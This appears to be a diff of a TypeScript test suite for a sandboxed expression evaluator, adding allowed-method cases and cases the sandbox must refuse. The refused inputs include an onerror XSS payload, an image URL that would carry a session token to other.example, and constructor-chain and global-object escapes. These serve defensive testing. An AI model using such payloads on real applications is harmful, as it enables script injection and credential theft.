@@ -1,7 +1,9 @@
-import { evalCode, evalExpr } from './expr-evaluator';
+import dayjs from 'dayjs';
+import { EXPRESSION_FUNCTIONS, evalCode, evalExpr } from './expr-evaluator';
 
 class Host {
-  user = { idreg: 7, idFlota: 3, nombre: 'ana', tags: ['a', 'b'], rol: 2 };
+  readonly [EXPRESSION_FUNCTIONS] = ['isAdmin', 'fleet', 'navigate', 'leaky'];
+  user = { idreg: 7, idFlota: 3, nombre: 'ana', tags: ['a', 'b'], rol: 2, alta: new Date(Date.UTC(2026, 0, 15)) };
   estado = 2;
   navigate = () => 'navigated';
   hidden(): string {
@@ -12,6 +14,9 @@ class Host {
   }
   fleet(id: number): string {
     return `${this.user.nombre}@${id}`;
+  }
+  leaky(): unknown {
+    return document.body;
   }
 }
 
@@ -29,15 +34,25 @@ describe('evalExpr', () => {
     ['an argument shadowed by the host', 'estado', 2],
     ['filterProperties present when not given', 'filterProperties === undefined', true],
     ['the receiver', 'this.user.idFlota + this.estado', 5],
-    ['a host method on its receiver', "this.isAdmin() ? 'admin' : 'user'", 'admin'],
-    ['a host method with arguments', 'this.fleet(user.idFlota + 1)', 'ana@4'],
-    ['an own function of the host', 'navigate()', 'navigated'],
-    ['an inherited member of a named value', "user.tags.length + tags.join('-')", '2a-b'],
-    ['a method of a named value', "clock.stamp('x')", 'x@7'],
-    ['an optional call of a missing member', 'this.nadie?.() ?? 0', 0],
+    ['a listed host method on its receiver', "this.isAdmin() ? 'admin' : 'user'", 'admin'],
+    ['a listed host method with arguments', 'this.fleet(user.idFlota + 1)', 'ana@4'],
+    ['a listed own function of the host by name', 'navigate()', 'navigated'],
+    ['text methods', "user.nombre.toUpperCase().startsWith('AN') && 'a-b'.split('-').includes('b')", true],
+    ['list methods', "tags.join('-') + user.tags.slice(1).concat(['c']).indexOf('c')", 'a-b1'],
+    ['a list method with a helper as callback', "['Ána', 'Olé'].map(normalizeText).join(' ')", 'Ana Ole'],
+    ['number and date methods', '(2.5).toFixed(1) + user.alta.getUTCMonth()', '2.50'],
+    ['a value of the date library', "dia.add(1, 'day').format('YYYY-MM-DD')", '2026-03-01'],
+    ['a validation pattern', "patterns.int.test('12') && !patterns.int.test('1.2')", true],
+    ['a text method with a shared pattern', "'a b,c'.split(patterns.punctuation).length", 3],
+    ['an optional call of a missing member', 'this.nadie?.() ?? user.nada?.() ?? 0', 0],
   ])('evaluates %s', (_name, code, expected) => {
-    const clock = { at: 7, stamp(label: string) { return `${label}@${this.at}`; } };
-    expect(evalExpr(code, { host, args: { estado: 99, tags: ['a', 'b'], clock } })).toEqual(expected);
+    const dia = dayjs('2026-02-28');
+    expect(evalExpr(code, { host, args: { estado: 99, tags: ['a', 'b'], dia } })).toEqual(expected);
+  });
+
+  it('leaves the shared patterns as they were', () => {
+    evalExpr("'a b c'.replace(patterns.punctuation, '')");
+    expect(evalExpr("'x y'.split(patterns.punctuation)")).toEqual(['x', 'y']);
   });
 
   it('takes the host as receiver of a small record and of evalCode', () => {
@@ -55,6 +70,67 @@ describe('evalExpr', () => {
     expect(evalCode('x + y', { x: 1 }, { y: 2 })).toBe(3);
   });
 
+  describe('on a page that holds services', () => {
+    class Renderer {
+      setProperty(el: Record<string, unknown>, name: string, value: unknown): void {
+        el[name] = value;
+      }
+    }
+    class ElementRef {
+      constructor(readonly nativeElement: HTMLElement) {}
+    }
+    class AppConfig {
+      api = 'https://api.velquar.test/';
+    }
+    class UserService {
+      instant = { apiToken: 'secret-token' };
+    }
+    class Page {
+      readonly [EXPRESSION_FUNCTIONS] = ['propiosOnly'];
+      element = document.createElement('div');
+      render = new Renderer();
+      elementRef = new ElementRef(this.element);
+      appConfig = new AppConfig();
+      userService = new UserService();
+      deps = { router: { navigateByUrl: (url: string) => url }, win: window };
+      propios = true;
+      user = { idreg: 4, nombre: 'Ana' };
+      rows = [{ a: 1 }, new AppConfig()];
+      propiosOnly(): boolean {
+        return this.propios;
+      }
+    }
+
+    it('still evaluates the stored settings over its data', () => {
+      const page = new Page();
+      expect(evalExpr('!propios', { host: page })).toBe(false);
+      expect(evalExpr("this.propiosOnly() && user.nombre === 'Ana'", { host: page })).toBe(true);
+      expect(evalExpr('!propios', { host: page, args: { propios: false } })).toBe(false);
+    });
+
+    it.each([
+      ['markup written through the renderer', "render.setProperty(elementRef.nativeElement, 'innerHTML', '<img src=x onerror=alert(1)>')"],
+      ['the session token sent away', `'<img src="https://other.example/p.gif?t=' + userService.instant.apiToken + '">'`],
+      ['the API base moved', "render.setProperty(appConfig, 'api', 'https://other.example/')"],
+      ['a service read through the receiver', 'this.userService.instant.apiToken'],
+      ['a service method through the receiver', "this.render.setProperty(this.appConfig, 'api', 'x')"],
+      ['an element read', 'elementRef.nativeElement.innerHTML'],
+      ['a framework object inside a record', "deps.router.navigateByUrl('/x')"],
+      ['the window inside a record', 'deps.win.location'],
+      ['an object that is no data inside a list', 'rows[1].api'],
+      ['a service handed to a helper', 'normalizeText(userService)'],
+      ['a service handed to a list method', 'rows.includes(appConfig)'],
+      ['a list of objects that are no data handed to a callback', 'rows.some(normalizeText)'],
+      ['the receiver itself', 'round(this)'],
+      ['an unlisted host method', 'this.constructor'],
+    ])('refuses %s', (_name, code) => {
+      const page = new Page();
+      expect(() => evalExpr(code, { host: page })).toThrow(`Ejecutando el código '${code}'\n`);
+      expect(page.element.innerHTML).toBe('');
+      expect(page.appConfig.api).toBe('https://api.velquar.test/');
+    });
+  });
+
   it.each([
     // reaching the engine through constructors and prototypes
     ['constructor chain', "user.constructor.constructor('return 1')()"],
@@ -62,27 +138,43 @@ describe('evalExpr', () => {
     ['prototype read', 'user.__proto__'],
     ['prototype of a literal', "'x'.constructor.prototype"],
     ['function member read', 'user.tags.map'],
+    ['an inherited member of a record', 'user.toString()'],
+    ['a member of a text other than its length', "'abc'.big"],
     ['record key as text', 'user[user]'],
     // globals and host methods
     ['a global by name', 'window'],
     ['another global', 'globalThis'],
     ['fetch', "fetch('http://x')"],
-    ['a host method by bare name', 'hidden()'],
+    ['an unlisted host method by bare name', 'hidden()'],
+    ['an unlisted host method on the receiver', 'this.hidden()'],
     ['a host method read as a value', 'round(this.hidden)'],
+    ['a listed host method read as a value', 'this.fleet'],
     ['a host method bound elsewhere', 'this.hidden.call(user)'],
-    ['the receiver\'s constructor', "this.constructor('return 1')"],
-    ['the receiver\'s prototype', 'this.__proto__'],
-    ['a method below the named values', "user.tags.join(',')"],
-    ['a method of a literal', "'abc'.toUpperCase()"],
+    ['a listed method whose result is no data', 'this.leaky()'],
+    ["the receiver's constructor", "this.constructor('return 1')"],
+    ["the receiver's prototype", 'this.__proto__'],
     ['a call of a call', 'this.fleet(1)()'],
-    ['a helper reached through data', 'patterns.int.test("1")'],
     ['calling a value', 'user.nombre()'],
+    ['an own function of a record', "clock.stamp('x')"],
+    // methods that change their receiver or are not on the list
+    ['a list mutator', "user.tags.push('c')"],
+    ['another list mutator', 'user.tags.splice(0, 1)'],
+    ['sorting in place', 'user.tags.sort()'],
+    ['a date setter', 'user.alta.setFullYear(2000)'],
+    ['a global pattern that moves its position', "patterns.punctuation.test(' ')"],
+    ['a pattern method off the list', "patterns.int.exec('1')"],
+    ['a record turned into text by a text method', "'x'.concat(clock)"],
+    ['a record as the separator of join', 'user.tags.join(clock)'],
     // implicit conversions that would run the data's own methods
     ['a record in arithmetic', 'user + 1'],
     ['a record compared with a text', "user == 'x'"],
     ['a unary on a list', '-user.tags'],
   ])('refuses %s while running', (_name, code) => {
-    expect(() => evalExpr(code, { host })).toThrow(`Ejecutando el código '${code}'\n`);
+    const clock = { at: 7, stamp(label: string) { return `${label}@${this.at}`; } };
+    const h = new Host();
+    expect(() => evalExpr(code, { host: h, args: { clock } })).toThrow(`Ejecutando el código '${code}'\n`);
+    expect(h.user.tags).toEqual(['a', 'b']);
+    expect(h.user.alta.getUTCFullYear()).toBe(2026);
   });
 
   it.each([
@@ -90,8 +182,10 @@ describe('evalExpr', () => {
     ['the global object held by the host', 'this.win.fetch("x")', { win: globalThis }],
     ['the global object by name', 'win', { win: globalThis }],
     ['the function constructor held by the host', "make('return 1')", { make: Function }],
-    ['the code evaluator held by the host', "this.run('1')", { run: globalThis.eval }],
-    ['a timer held by the host', "later('1', 0)", { later: globalThis.setTimeout }],
+    ['the function constructor listed by the host', "make('return 1')", { make: Function, [EXPRESSION_FUNCTIONS]: ['make'] }],
+    ['the code evaluator listed by the host', "this.run('1')", { run: globalThis.eval, [EXPRESSION_FUNCTIONS]: ['run'] }],
+    ['a timer listed by the host', "later('1', 0)", { later: globalThis.setTimeout, [EXPRESSION_FUNCTIONS]: ['later'] }],
+    ['a document node held by the host', 'node.ownerDocument', { node: document.body }],
   ])('refuses %s', (_name, code, unsafeHost) => {
     expect(() => evalExpr(code, { host: unsafeHost })).toThrow(`Ejecutando el código '${code}'\n`);
   });
